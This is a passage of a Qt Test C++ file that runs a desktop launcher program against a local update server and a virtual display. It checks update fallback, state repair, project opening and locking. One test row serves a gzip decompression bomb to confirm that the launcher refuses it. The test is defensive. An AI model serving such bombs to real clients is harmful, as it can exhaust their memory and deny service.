#include <QColor>
#include <QDateTime>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QHash>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLockFile>
#include <QProcess>
#include <QProcessEnvironment>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>

#include <cerrno>
#include <locale.h>
#include <memory>
#include <string.h>
#include <vector>

#include "core/ApplInfo.h"
#include "core/EditorInfo.h"
#include "platform/NativeRegistry.h"
#include "platform/PlatformSettings.h"
#include "tests/support/ChildPrograms.h"
#include "tests/support/CompressedBody.h"
#include "tests/support/LocalHttpServer.h"
#include "tests/support/ProcessMemory.h"
#include "tests/support/ProgramRecords.h"
#include "tests/support/ProjectFileMaker.h"
#include "tests/support/RegistryFixture.h"
#include "tests/support/StandInProgram.h"
#include "tests/support/TestFiles.h"
#include "tests/support/TestHome.h"
#include "tests/support/UpdateDocumentMaker.h"
#include "tests/support/XvfbSession.h"

enum class ProjectKind { Zip, Xml, Corrupt, Fifo };
// Data columns and QFETCH can carry the enum only as a metatype. StartUpBoxCause below is not
// declared as one and so travels as an int.
Q_DECLARE_METATYPE(ProjectKind)

// Runs the built program as a user would: in a private home with a registry fixture whose
// launcher and editors are stand-in scripts, against a local update server, on a private X
// display where the test finds its windows and boxes by title and answers them.
class TestLauncherProgram : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();

    void startsWithServerUp();
    void startsWithServerDown_data();
    void startsWithServerDown();
    void keepsStoredCopyOnRefusedUpdateDocument_data();
    void keepsStoredCopyOnRefusedUpdateDocument();
    void repairsStateFile_data();
    void repairsStateFile();
    void failsWithoutLauncherEntry_data();
    void failsWithoutLauncherEntry();

    void selectsTestModeBySwitch_data();
    void selectsTestModeBySwitch();
    void opensLastExistingFile();
    void opensMainWindowWhenNoNamedFileExists_data();
    void opensMainWindowWhenNoNamedFileExists();
    void opensProjectByAbsolutePath_data();
    void opensProjectByAbsolutePath();

    void opensProjectWithEditor_data();
    void opensProjectWithEditor();
    void opensProjectWithoutItsLog();
    void refusesToOpenProject_data();
    void refusesToOpenProject();
    void failsWhenEditorExecutableIsMissing();

    void refusesSecondInstance_data();
    void refusesSecondInstance();
    void showsStartUpBoxesInDarkLook_data();
    void showsStartUpBoxesInDarkLook();
    void opensNamedFileWhileMainWindowRuns();

    void offersNewerLauncherBeforeNamedFile_data();
    void offersNewerLauncherBeforeNamedFile();
    void givesUpOnEndlessNewsPage();
    void containsHostileNewsPage();
    void stopsEndlessPageScripts();
    void opensBrowserOnlyAfterUserPress();
    void installsWhereOnlyTheProxyResolvesNames();
    void loadsWebKitOnlyWithWindows();
    void failsToShowWindowsWithoutTheirLibrary_data();
    void failsToShowWindowsWithoutTheirLibrary();

private:
    QProcessEnvironment childEnvironment() const;
    QProcess* startLauncher(const QStringList& arguments, const QString& workingDirectory);
    // How a child ended ("exit code 1"), once it has; or why it did not.
    QString outcome(QProcess* child) const;
    // Runs the program without touching it and returns how it ended.
    QString run(const QStringList& arguments, const QString& workingDirectory = QString());
    // Runs the program until it shows a window titled title, closes that window as the user
    // would and returns how the program ended; seen gets the titles shown at that moment.
    QString runClosingWindow(
        const QStringList& arguments, const QString& title, QStringList* seen = nullptr);
    // The same, answering a box of that title with Return.
    QString runAnsweringBox(const QStringList& arguments, const QString& title);

    bool installEditor(const QString& version, bool withExecutable = true);
    // A recording StandInProgram in the test's files.
    QString writeStandIn(const QString& name) const;
    QString standInPath(const QString& name) const;
    // What the stand-in of that editor version received, once it has ended.
    QByteArray waitForEditorArguments(const QString& version) const;
    bool editorStarted(const QString& version) const;
    bool setDefaultEditor(const QString& version) const;
    // The caller owns the lock and must keep the pointer for as long as the lock is to hold, since
    // destroying a QLockFile releases it. Null when the folder or the lock could not be had.
    std::unique_ptr<QLockFile> takeLock() const;
    QString projectFolder() const;
    QString projectPath(const QString& fileName) const;
    bool writeProject(const QString& path, ProjectKind kind, const QString& recorded) const;

    QString lockPath() const;
    QString boxRecordPath() const;
    QString logText() const;
    // The title and text of each message box that the runs so far showed, in turn.
    QList<QStringList> shownBoxes() const;
    QJsonArray histories() const;
    QString updateUrl() const;
    QString pageUrl(const QString& path) const;
    QByteArray storedCopy(const QString& url) const;
    // Waits until the log holds the text, while the test's server answers the program.
    bool waitForLog(const QString& text, QProcess* child) const;
    // Runs the program until it has shown the news page's offline copy and 20 s have passed
    // since its start, then closes its window as the user would and returns how the program
    // ended; peakKiB gets the peak of its memory at the end of the 20 s.
    QString runShowingNewsCopy(qint64* peakKiB = nullptr);
    // The line that says that the news page's copy is shown.
    QString newsCopyShown() const;

    XvfbSession xvfb;
    std::unique_ptr<TestHome> home;
    std::unique_ptr<RegistryFixture> registry;
    std::unique_ptr<QTemporaryDir> files;
    std::unique_ptr<LocalHttpServer> server;
    std::vector<std::unique_ptr<QProcess>> children;
    QString program;
    // Folders searched before the system's PATH by the program, for stand-ins of its tools.
    QString pathPrefix;
    // The program's LC_ALL.
    QString locale;
    // Settings of the program that a test gives, over those of childEnvironment.
    QHash<QString, QString> settings;
};

namespace {
const QString MainTitle = QStringLiteral("Zarmot Launcher");
const QString UpdateTitle = QStringLiteral("Update Zarmot Launcher");
const QString ErrorTitle = QStringLiteral("Error");
const QString UpdatePath = UpdateDocumentMaker::path();
const QString NewsPath = QStringLiteral("/Zarmot/Launcher/en_US/NewsWeb/news.htm");
const QString HowtoPath = QStringLiteral("/Zarmot/Launcher/en_US/HowtoWeb/support.htm");
const QString LauncherHistoryPath = QStringLiteral("/Zarmot/Launcher/en_US/History/Launcher.htm");
const QString EditorHistoryPath = QStringLiteral("/Zarmot/Launcher/en_US/History/Editor.htm");
const QString TestUpdatePath = QStringLiteral("/Test") + UpdatePath;
const QString InstalledLauncher = QStringLiteral("0.3.7");
const QString EnglishLocale = QStringLiteral("C.UTF-8");
const QString JapaneseLocale = QStringLiteral("ja_JP.UTF-8");
const QByteArray JsonType = "application/json";

QString exited(int code)
{
    return QStringLiteral("exit code %1").arg(code);
}

// What main shows, untranslated, when the start-up fails.
const QList<QStringList> FailureBox { { ErrorTitle, QStringLiteral("Failed in initialize.") } };

// What a stand-in receives for one argument: the text and an end of line.
QByteArray asArgumentLines(const QString& path)
{
    return QFile::encodeName(path) + '\n';
}

// Builds one update entry with a single target, naming its installer after type and version:
// "editor" and "1.3.01" give "zarmot-editor-1.3.01.run". By default the target is the system that
// the test runs on, so the launcher under test takes the offer as meant for it.
QJsonObject applUpdate(const QString& type, const QString& name, const QString& version,
    const QString& target = PlatformSettings::targetSystemName())
{
    const QString fileName = QStringLiteral("zarmot-%1-%2.run").arg(type, version);
    return UpdateDocumentMaker::update(type, name, version,
        { UpdateDocumentMaker::target(
            target, QStringLiteral("/Zarmot/Installer/") + fileName, fileName) });
}

QJsonObject launcherUpdate(
    const QString& version, const QString& target = PlatformSettings::targetSystemName())
{
    return applUpdate(
        QStringLiteral("launcher"), QStringLiteral("Zarmot Launcher"), version, target);
}

QJsonObject editorUpdate(const QString& version)
{
    return applUpdate(QStringLiteral("editor"), QStringLiteral("Zarmot Editor"), version);
}

// Wraps the updates in a whole document whose news and how-to entries are the same each time, so
// that two documents from here differ only in the updates they offer.
QByteArray updateDocument(const QJsonArray& updates)
{
    const QJsonArray webVersions {
        UpdateDocumentMaker::webVersion(QStringLiteral("newsweb"), QStringLiteral("1.0.0"),
            QStringLiteral("/Zarmot/Launcher/en_US/NewsWeb/news.htm")),
        UpdateDocumentMaker::webVersion(QStringLiteral("howtoweb"), QStringLiteral("1.0.0"),
            QStringLiteral("/Zarmot/Launcher/en_US/HowtoWeb/support.htm")),
    };
    return UpdateDocumentMaker::withContent(UpdateDocumentMaker::content(updates, webVersions));
}

// What the server offers on an ordinary day: an editor, no newer launcher.
QByteArray editorOnlyDocument()
{
    return updateDocument({ editorUpdate(QStringLiteral("1.3.01")) });
}

// Places in the main window's 96-DPI layout, and in the install list's popup: the menu row's
// ManageAppl button, the application page's Install Editor button and the list's first entry.
const QPoint ManageApplButton(447, 44);
const QPoint InstallEditorButton(772, 105);
const QPoint FirstInstallListEntry(50, 12);
// What the toolkit names a window without a title, such as a popup: the application's name.
const QString UntitledWindowTitle = QStringLiteral("ZarmotLauncher");

// The title and text of each box, for a failure's message.
QString describe(const QList<QStringList>& boxes)
{
    QStringList described;
    for (const QStringList& box : boxes)
        described.append(box.join(QStringLiteral(": ")));
    return described.join(QStringLiteral(" | "));
}

// The colour of a page's background, to find the page on the screen.
const QColor PageColour(255, 0, 255);

// The middle of the part of the picture in that colour; a null point when there is none.
QPoint centreOfColour(const QImage& picture, const QColor& colour)
{
    // Grows from a null rectangle to the bounds of all matching pixels. Matches from (10, 20) to
    // (109, 69) give the centre (59, 44). The result is the middle of the bounds, so it lies on
    // the colour only if the coloured part is a plain block, as the test's page is.
    QRect area;
    for (int y = 0; y < picture.height(); ++y) {
        for (int x = 0; x < picture.width(); ++x) {
            if (picture.pixelColor(x, y) == colour)
                area |= QRect(x, y, 1, 1);
        }
    }
    return area.isEmpty() ? QPoint() : area.center();
}

// What makes the program show a box before any window of its own.
enum StartUpBoxCause { NoLauncherEntry, LockTaken, ProxyByHostName };

// Whether the C library gives its messages in Japanese here: the locale is generated and the
// library's translations are installed.
bool speaksJapanese()
{
    const locale_t japanese = newlocale(LC_ALL_MASK, qPrintable(JapaneseLocale), locale_t(0));
    if (!japanese)
        return false;
    const bool translated
        = QByteArray(strerror_l(ENOENT, japanese)) != QByteArray("No such file or directory");
    freelocale(japanese);
    return translated;
}

// The file has to be open for setFileTime(), and opening it read-only leaves its content alone,
// where opening it for writing alone would empty it.
bool setModificationTime(const QString& path, const QDateTime& time)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly)
        && file.setFileTime(time, QFileDevice::FileModificationTime);
}
} // namespace

// When a check here fails, Qt Test runs none of the test functions, so a missing program or
// display is reported once and not by every row.
void TestLauncherProgram::initTestCase()
{
    QVERIFY2(QFile::exists(QStringLiteral(ZARMOT_LAUNCHER_EXECUTABLE)), ZARMOT_LAUNCHER_EXECUTABLE);
    QVERIFY(xvfb.start());
}

void TestLauncherProgram::init()
{
    pathPrefix.clear();
    locale = EnglishLocale;
    settings.clear();
    home = std::make_unique<TestHome>();
    QVERIFY(home->isValid());
    registry = std::make_unique<RegistryFixture>(*home);
    files = std::make_unique<QTemporaryDir>();
    QVERIFY(files->isValid());
    // A private runtime folder as a login session has one; Qt refuses one that others can read.
    QVERIFY(QDir(files->path()).mkdir(QStringLiteral("runtime")));
    QVERIFY(QFile::setPermissions(files->filePath(QStringLiteral("runtime")),
        QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner));
    QVERIFY(QDir().mkpath(projectFolder()));
    server = std::make_unique<LocalHttpServer>();
    QVERIFY(server->start());
    server->serve(UpdatePath, 200, editorOnlyDocument(), JsonType);
    program = QStringLiteral(ZARMOT_LAUNCHER_EXECUTABLE);

    RegistryProduct launcher = RegistryFixture::launcher(InstalledLauncher);
    launcher.editorPath = writeStandIn(QStringLiteral("launcher"));
    QVERIFY(!launcher.editorPath.isEmpty());
    QVERIFY(registry->add(launcher));
}

// Runs after failed rows too. The children end first, because they still use the server and the
// folders; the rest goes in the reverse of the order in which init() made it.
void TestLauncherProgram::cleanup()
{
    endChildPrograms(children);
    server.reset();
    files.reset();
    registry.reset();
    home.reset();
}

void TestLauncherProgram::startsWithServerUp()
{
    QStringList seen;
    QCOMPARE(runClosingWindow({}, MainTitle, &seen), exited(0));
    QCOMPARE(seen, QStringList { MainTitle });
    // Once at start-up and once by the main window's first refresh.
    QCOMPARE(server->requestCount(UpdatePath), 2);
    // The copy must equal the served body byte for byte, since a later start without the server
    // has nothing else to go by.
    QCOMPARE(storedCopy(updateUrl()), editorOnlyDocument());
    QVERIFY(logText().contains(
        QStringLiteral("ApplUpdateInfo is completely loaded from server: [%1]").arg(updateUrl())));
    // The version can only come from the registry entry that init() added, so this shows that
    // start-up carried it over into the state file.
    QCOMPARE(home->stateSections()
                 .value(QStringLiteral("launcher"))
                 .toObject()
                 .value(QStringLiteral("version"))
                 .toString(),
        InstalledLauncher);
}

void TestLauncherProgram::startsWithServerDown_data()
{
    QTest::addColumn<QByteArray>("stored");
    QTest::addColumn<QString>("title");

    // A null array stands for "never started before". The test asks isNull() and not isEmpty(), so
    // a row could still name an empty stored document.
    QTest::newRow("no stored copy") << QByteArray() << MainTitle;
    QTest::newRow("stored copy offering nothing new") << editorOnlyDocument() << MainTitle;
    QTest::newRow("stored copy offering a newer launcher")
        << updateDocument({ launcherUpdate(QStringLiteral("0.4.0")) }) << UpdateTitle;
}

void TestLauncherProgram::startsWithServerDown()
{
    QFETCH(QByteArray, stored);
    QFETCH(QString, title);

    // The stored copy is made by the program itself: a first run with the server up saves what it
    // was offered. Both runs expect the same title, as an offer read from the copy must lead to
    // the same window as one from the server.
    if (!stored.isNull()) {
        server->serve(UpdatePath, 200, stored, JsonType);
        QCOMPARE(runClosingWindow({}, title), exited(0));
    }
    server->stop();
    QCOMPARE(runClosingWindow({}, title), exited(0));
    const QString log = logText();
    QVERIFY(log.contains(
        QStringLiteral("Failed to load ApplUpdateInfo from server: [%1]").arg(updateUrl())));
    // Compared as a truth value, so the row without a stored copy also checks that the program
    // does not claim to have read one.
    QCOMPARE(log.contains(
                 QStringLiteral("Contents is read from offline file: URL[%1]").arg(updateUrl())),
        !stored.isNull());
}

void TestLauncherProgram::keepsStoredCopyOnRefusedUpdateDocument_data()
{
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QByteArray>("encoding");
    QTest::addColumn<bool>("startedBefore");

    const QByteArray portal("<html><body>Down for maintenance</body></html>");
    // The other bodies that the engine refuses take the same road (tst_processlauncher).
    QTest::newRow("not JSON") << portal << QByteArray() << true;
    // 1.2 MB that would inflate to 1.2 GB.
    QTest::newRow("gzip bomb") << CompressedBody::zeros(1200, CompressedBody::Framing::Gzip)
                               << QByteArray("gzip") << true;
    // Like a server that cannot be reached: the default document, which offers nothing.
    QTest::newRow("not JSON on the first start") << portal << QByteArray() << false;
}

// A launcher that once started keeps starting: a refused document leaves the stored copy as it
// was, and the start after it falls back on that copy, with the server down too.
void TestLauncherProgram::keepsStoredCopyOnRefusedUpdateDocument()
{
    // The test takes up to three runs in one home: a good one that fills the store, one that meets
    // the refused document, and one without the server. The log grows through all of them, which
    // is why the lines are counted and not just looked for.
    QFETCH(QByteArray, body);
    QFETCH(QByteArray, encoding);
    QFETCH(bool, startedBefore);

    const QByteArray stored = startedBefore ? editorOnlyDocument() : QByteArray();
    if (startedBefore)
        QCOMPARE(runClosingWindow({}, MainTitle), exited(0));
    // Checks the starting point: without it, a first run that stored nothing would make the later
    // comparisons fail for the wrong reason.
    QCOMPARE(storedCopy(updateUrl()), stored);
    // An empty encoding selects a plain reply; otherwise the body goes out under the named content
    // encoding and it is up to the program to inflate it.
    if (encoding.isEmpty())
        server->serve(UpdatePath, 200, body, "text/html");
    else
        server->serveEncoded(UpdatePath, body, encoding);
    QCOMPARE(runClosingWindow({}, MainTitle), exited(0));
    QCOMPARE(storedCopy(updateUrl()), stored);
    const QString fallBack
        = QStringLiteral("Contents is read from offline file: URL[%1]").arg(updateUrl());
    // A run asks for the document twice, at start-up and at the main window's first refresh, and
    // falls back each time. That makes 2 after the refused document and 4 after the run without
    // the server. With nothing stored there is nothing to fall back on, so the count stays 0.
    QCOMPARE(logText().count(fallBack), startedBefore ? 2 : 0);

    server->stop();
    QCOMPARE(runClosingWindow({}, MainTitle), exited(0));
    QCOMPARE(storedCopy(updateUrl()), stored);
    QCOMPARE(logText().count(fallBack), startedBefore ? 4 : 0);
}

void TestLauncherProgram::repairsStateFile_data()
{
    QTest::addColumn<QByteArray>("state");

    // A null state means that no file is written at all, unlike the other two rows, which leave a
    // file that the program cannot use.
    QTest::newRow("missing") << QByteArray();
    QTest::newRow("not JSON") << QByteArray("{\"1.0.0\": {\"launcher\": ");
    QTest::newRow("empty 1.0.0 object") << QByteArray(R"({"1.0.0": {}})");
}

void TestLauncherProgram::repairsStateFile()
{
    QFETCH(QByteArray, state);

    if (!state.isNull()) {
        // The program has not run yet in this home, so its folder has to be made before a file can
        // be put there.
        QVERIFY(QDir().mkpath(home->launcherFolder()));
        QVERIFY(TestFiles::write(home->stateFile(), state));
    }
    QCOMPARE(runClosingWindow({}, MainTitle), exited(0));
    QVERIFY(logText().contains(
        QStringLiteral("ProcessLauncher::readApplInfo: ApplInfo file created: %1")
            .arg(home->stateFile())));
    const QJsonObject sections = home->stateSections();
    // QJsonObject::keys() returns the names sorted, so this list has to be kept in alphabetical
    // order when a section is added.
    const QStringList expected { QStringLiteral("editor"), QStringLiteral("histories"),
        QStringLiteral("launcher"), QStringLiteral("locale"), QStringLiteral("pinned_version"),
        QStringLiteral("proxy_info"), QStringLiteral("selected_appl_type"),
        QStringLiteral("selected_version"), QStringLiteral("web_versions") };
    QCOMPARE(sections.keys(), expected);
    QCOMPARE(sections.value(QStringLiteral("launcher"))
                 .toObject()
                 .value(QStringLiteral("path"))
                 .toString(),
        standInPath(QStringLiteral("launcher")));
}

void TestLauncherProgram::failsWithoutLauncherEntry_data()
{
    QTest::addColumn<QString>("inPlace");
    QTest::newRow("no launcher entry") << QString();
    // A FIFO would be waited for, for good, by a reader that opened it.
    QTest::newRow("FIFO at the uninstall key") << QStringLiteral("FIFO");
    QTest::newRow("folder at the uninstall key") << QStringLiteral("folder");
}

void TestLauncherProgram::failsWithoutLauncherEntry()
{
    QFETCH(QString, inPlace);
    // An editor is added after the clearing, so the registry is readable and filled and lacks just
    // the launcher. It also makes sure that there is a file to remove for the rows that put
    // something else in its place.
    QVERIFY(registry->clear());
    QVERIFY(installEditor(QStringLiteral("1.2.03")));
    const QString path = registry->filePath();
    if (!inPlace.isEmpty()) {
        QVERIFY(QFile::remove(path));
        QVERIFY(inPlace == QLatin1String("FIFO") ? TestFiles::makeFifo(path) : QDir().mkpath(path));
    }
    QCOMPARE(runAnsweringBox({}, ErrorTitle), exited(1));
    QCOMPARE(shownBoxes(), FailureBox);
    // The box reads the same in all three rows, so only the log tells the causes apart: a readable
    // registry without a launcher version, or something at its path that is not a regular file.
    const QString reason = inPlace.isEmpty()
        ? QStringLiteral("EditorLaunch::getLauncherVersion: No version info in registry.")
        : QStringLiteral("ProcessLauncher::initialize: Failed to read registry: Not a regular "
                         "file: %1")
              .arg(path);
    QVERIFY2(logText().contains(reason), qPrintable(logText()));
}

void TestLauncherProgram::selectsTestModeBySwitch_data()
{
    QTest::addColumn<QString>("argument");
    QTest::addColumn<bool>("testMode");

    // The rows mark out the rule: "/" and "-" both introduce the switch, letter case does not
    // count, and anything that begins with "test" matches, as "-testing" does. "/tes" is too
    // short, and like "-x" it leaves the program in its normal mode.
    QTest::newRow("/test") << QStringLiteral("/test") << true;
    QTest::newRow("/TEST") << QStringLiteral("/TEST") << true;
    QTest::newRow("-Test") << QStringLiteral("-Test") << true;
    QTest::newRow("-testing") << QStringLiteral("-testing") << true;
    QTest::newRow("/tes") << QStringLiteral("/tes") << false;
    QTest::newRow("-x") << QStringLiteral("-x") << false;
}

void TestLauncherProgram::selectsTestModeBySwitch()
{
    QFETCH(QString, argument);
    QFETCH(bool, testMode);

    QVERIFY2(!QFile::exists(argument), "a file of the switch's name would be opened instead");
    // Both addresses are served, so a run in the wrong mode would still reach its main window and
    // be caught by the request counts below.
    server->serve(TestUpdatePath, 200, updateDocument({}), JsonType);
    QCOMPARE(runClosingWindow({ argument }, MainTitle), exited(0));
    // Two requests, as for any run that opens the main window. Checking the other address for 0 as
    // well shows that the modes do not mix.
    QCOMPARE(server->requestCount(TestUpdatePath), testMode ? 2 : 0);
    QCOMPARE(server->requestCount(UpdatePath), testMode ? 0 : 2);
}

void TestLauncherProgram::opensLastExistingFile()
{
    QVERIFY(installEditor(QStringLiteral("1.2.03")));
    // Both files exist and would open, so the result depends on their order alone.
    const QString first = projectPath(QStringLiteral("first scene.zrm"));
    const QString second = projectPath(QStringLiteral("second scene.zrm"));
    QVERIFY(writeProject(first, ProjectKind::Zip, QStringLiteral("1.2.03")));
    QVERIFY(writeProject(second, ProjectKind::Zip, QStringLiteral("1.2.03")));
    const auto lock = takeLock();
    QVERIFY(lock);

    QCOMPARE(
        run({ first, QStringLiteral("-x"), second, projectPath(QStringLiteral("missing.zrm")) }),
        exited(0));
    QCOMPARE(waitForEditorArguments(QStringLiteral("1.2.03")), asArgumentLines(second));
}

void TestLauncherProgram::opensMainWindowWhenNoNamedFileExists_data()
{
    QTest::addColumn<QString>("argument");

    // Every absolute path begins with "/": one that names no file is taken for a switch.
    QTest::newRow("absolute") << QStringLiteral("/no/such/folder/scene.zrm");
    QTest::newRow("relative") << QStringLiteral("missing scene.zrm");
}

void TestLauncherProgram::opensMainWindowWhenNoNamedFileExists()
{
    QFETCH(QString, argument);

    // With an editor installed, a program that did take the argument for a project would have
    // something to start, which gives the last check its meaning.
    QVERIFY(installEditor(QStringLiteral("1.2.03")));
    QCOMPARE(runClosingWindow({ argument }, MainTitle), exited(0));
    QCOMPARE(server->requestCount(UpdatePath), 2);
    QVERIFY(!editorStarted(QStringLiteral("1.2.03")));
}

void TestLauncherProgram::opensProjectByAbsolutePath_data()
{
    QTest::addColumn<bool>("relative");

    QTest::newRow("absolute") << false;
    QTest::newRow("relative to the working folder") << true;
}

void TestLauncherProgram::opensProjectByAbsolutePath()
{
    QFETCH(bool, relative);

    QVERIFY(installEditor(QStringLiteral("1.2.03")));
    const QString path = projectPath(QStringLiteral("scene one.zrm"));
    QVERIFY(writeProject(path, ProjectKind::Zip, QStringLiteral("1.2.03")));
    const auto lock = takeLock();
    QVERIFY(lock);

    // The relative row passes the path as seen from this folder, so the same folder must be the
    // child's working directory for the file to be found.
    const QString workingFolder = files->path();
    const QString argument = relative ? QDir(workingFolder).relativeFilePath(path) : path;
    QCOMPARE(run({ argument }, workingFolder), exited(0));
    // The editor and the history get the absolute path in both rows. An editor started with
    // another working directory could not resolve the relative one.
    QCOMPARE(waitForEditorArguments(QStringLiteral("1.2.03")), asArgumentLines(path));
    const QJsonArray entries = histories();
    QCOMPARE(entries.size(), 1);
    QCOMPARE(entries.at(0).toObject().value(QStringLiteral("openfilepath")).toString(), path);
}

void TestLauncherProgram::opensProjectWithEditor_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<ProjectKind>("kind");
    QTest::addColumn<QString>("recorded");
    QTest::addColumn<QString>("defaultVersion");
    QTest::addColumn<QString>("expected");

    // Both versions are installed in every row, and the choice goes in steps: the default editor
    // if one is set, else the version recorded in the project, else the newest. In the last row
    // there is no default and 1.1.00 is not installed, so 1.3.01 is expected.
    const QString older = QStringLiteral("1.2.03");
    const QString newer = QStringLiteral("1.3.01");
    // The default editor is taken without reading the project.
    QTest::newRow("zrm, default editor")
        << QStringLiteral("scene one.zrm") << ProjectKind::Zip << newer << older << older;
    QTest::newRow("xml, default editor")
        << QStringLiteral("scene one.xml") << ProjectKind::Xml << newer << older << older;
    QTest::newRow("corrupt file, default editor")
        << QStringLiteral("scene one.zrm") << ProjectKind::Corrupt << QString() << older << older;
    QTest::newRow("zrm, editor that saved it")
        << QStringLiteral("scene one.zrm") << ProjectKind::Zip << older << QString() << older;
    QTest::newRow("xml, editor that saved it")
        << QStringLiteral("scene one.xml") << ProjectKind::Xml << older << QString() << older;
    QTest::newRow("suffix in capitals")
        << QStringLiteral("SCENE ONE.ZRM") << ProjectKind::Zip << older << QString() << older;
    QTest::newRow("saved by an editor not installed")
        << QStringLiteral("scene one.zrm") << ProjectKind::Zip << QStringLiteral("1.1.00")
        << QString() << newer;
}

void TestLauncherProgram::opensProjectWithEditor()
{
    QFETCH(QString, fileName);
    QFETCH(ProjectKind, kind);
    QFETCH(QString, recorded);
    QFETCH(QString, defaultVersion);
    QFETCH(QString, expected);

    // These must stay the two versions named in the data function, as the rows expect one of them
    // and the test checks that the other stays idle.
    const QStringList installed { QStringLiteral("1.2.03"), QStringLiteral("1.3.01") };
    for (const QString& version : installed)
        QVERIFY(installEditor(version));
    if (!defaultVersion.isEmpty())
        QVERIFY(setDefaultEditor(defaultVersion));
    const QString path = projectPath(fileName);
    QVERIFY(writeProject(path, kind, recorded));
    const auto lock = takeLock();
    QVERIFY(lock);

    QCOMPARE(run({ path }), exited(0));
    QCOMPARE(waitForEditorArguments(expected), asArgumentLines(path));
    // Checked after the expected editor has finished, so that a second one, started beside it, has
    // had time to leave its mark.
    for (const QString& version : installed) {
        if (version != expected)
            QVERIFY(!editorStarted(version));
    }
    const QJsonArray entries = histories();
    QCOMPARE(entries.size(), 1);
    const QJsonObject entry = entries.at(0).toObject();
    QCOMPARE(entry.value(QStringLiteral("openfilepath")).toString(), path);
    QCOMPARE(entry.value(QStringLiteral("version")).toString(), expected);
}

// A FIFO at the log's path would take every line of the log until a reader came: the program
// runs on without its log, as it does when the log cannot be written.
void TestLauncherProgram::opensProjectWithoutItsLog()
{
    QVERIFY(installEditor(QStringLiteral("1.2.03")));
    const QString path = projectPath(QStringLiteral("scene one.zrm"));
    QVERIFY(writeProject(path, ProjectKind::Zip, QStringLiteral("1.2.03")));
    const QString log = home->launcherFolder() + QStringLiteral("/ZarmotLauncher.log");
    QVERIFY(TestFiles::makeFifo(log));
    const auto lock = takeLock();
    QVERIFY(lock);

    QCOMPARE(run({ path }), exited(0));
    QCOMPARE(waitForEditorArguments(QStringLiteral("1.2.03")), asArgumentLines(path));
    QCOMPARE(histories().size(), 1);
    QVERIFY(QFileInfo::exists(log) && !QFileInfo(log).isFile());
}

void TestLauncherProgram::refusesToOpenProject_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<ProjectKind>("kind");
    QTest::addColumn<QString>("defaultVersion");
    QTest::addColumn<QStringList>("installed");

    const QStringList one { QStringLiteral("1.2.03") };
    // Each row spoils one thing and keeps the rest in order. The last one shows that a default of
    // 1.4.00 which is not installed is refused, although 1.2.03 is there and even saved the
    // project.
    QTest::newRow("no editor installed")
        << QStringLiteral("scene one.zrm") << ProjectKind::Zip << QString() << QStringList();
    QTest::newRow("unsupported suffix")
        << QStringLiteral("scene one.txt") << ProjectKind::Zip << QString() << one;
    QTest::newRow("corrupt file") << QStringLiteral("scene one.zrm") << ProjectKind::Corrupt
                                  << QString() << one;
    QTest::newRow("FIFO") << QStringLiteral("scene one.zrm") << ProjectKind::Fifo << QString()
                          << one;
    QTest::newRow("default editor no longer installed")
        << QStringLiteral("scene one.zrm") << ProjectKind::Zip << QStringLiteral("1.4.00") << one;
}

void TestLauncherProgram::refusesToOpenProject()
{
    QFETCH(QString, fileName);
    QFETCH(ProjectKind, kind);
    QFETCH(QString, defaultVersion);
    QFETCH(QStringList, installed);

    for (const QString& version : installed)
        QVERIFY(installEditor(version));
    if (!defaultVersion.isEmpty())
        QVERIFY(setDefaultEditor(defaultVersion));
    const QString path = projectPath(fileName);
    // The recorded version is the installed one wherever an editor is installed, so it cannot be
    // the reason for the refusal.
    QVERIFY(writeProject(path, kind, QStringLiteral("1.2.03")));
    const auto lock = takeLock();
    QVERIFY(lock);

    // The program reports the problem in a box and still ends with 0, unlike a failed start-up or
    // an editor that could not be started, which end with 1.
    QCOMPARE(runAnsweringBox({ path }, ErrorTitle), exited(0));
    for (const QString& version : installed)
        QVERIFY(!editorStarted(version));
    // A project that was not opened must not show up among the recent ones.
    QVERIFY(histories().isEmpty());
}

void TestLauncherProgram::failsWhenEditorExecutableIsMissing()
{
    // The registry names the editor, but its file is gone. The program can therefore choose an
    // editor and fails only when it tries to start it.
    QVERIFY(installEditor(QStringLiteral("1.2.03"), false));
    const QString path = projectPath(QStringLiteral("scene one.zrm"));
    QVERIFY(writeProject(path, ProjectKind::Zip, QStringLiteral("1.2.03")));

    // Ending on its own is the proof that no box waits for an answer.
    QCOMPARE(run({ path }), exited(1));
    // The history entry belongs to an editor that started, so a failed start must leave none.
    QVERIFY(histories().isEmpty());
}

void TestLauncherProgram::refusesSecondInstance_data()
{
    QTest::addColumn<bool>("longRunning");

    QTest::newRow("first just started") << false;
    // Older than QLockFile's stale time: the holder still runs, so the lock still counts.
    QTest::newRow("first running for an hour") << true;
}

void TestLauncherProgram::refusesSecondInstance()
{
    QFETCH(bool, longRunning);

    QProcess* first = startLauncher({}, files->path());
    // The second start must wait for this window: only then is the first instance sure to hold the
    // lock.
    const quint32 mainWindow = xvfb.waitForWindow(MainTitle, first);
    QVERIFY(mainWindow);
    // QLockFile by default calls a lock stale after 30 seconds, far less than the 3600 set here.
    // Age alone must not be enough to take the lock away from a process that is still alive.
    if (longRunning)
        QVERIFY(setModificationTime(lockPath(), QDateTime::currentDateTime().addSecs(-3600)));

    QCOMPARE(runAnsweringBox({}, QStringLiteral("warning")), exited(1));
    // Both processes write to the same record, so this also shows that the first instance put up
    // no box.
    QCOMPARE(shownBoxes(),
        (QList<QStringList> { { QStringLiteral("warning"),
            QStringLiteral("Zarmot Launcher is already launched.") } }));
    QCOMPARE(first->state(), QProcess::Running);
    // The same window id means that the first window was left in place, not closed and opened
    // again.
    QCOMPARE(xvfb.findWindow(MainTitle), mainWindow);
    QVERIFY(xvfb.closeWindow(mainWindow));
    QCOMPARE(outcome(first), exited(0));
}

void TestLauncherProgram::showsStartUpBoxesInDarkLook_data()
{
    QTest::addColumn<int>("cause");
    QTest::addColumn<QString>("title");

    QTest::newRow("failed start-up") << int(NoLauncherEntry) << ErrorTitle;
    QTest::newRow("second instance") << int(LockTaken) << QStringLiteral("warning");
    QTest::newRow("proxy warning") << int(ProxyByHostName) << ErrorTitle;
}

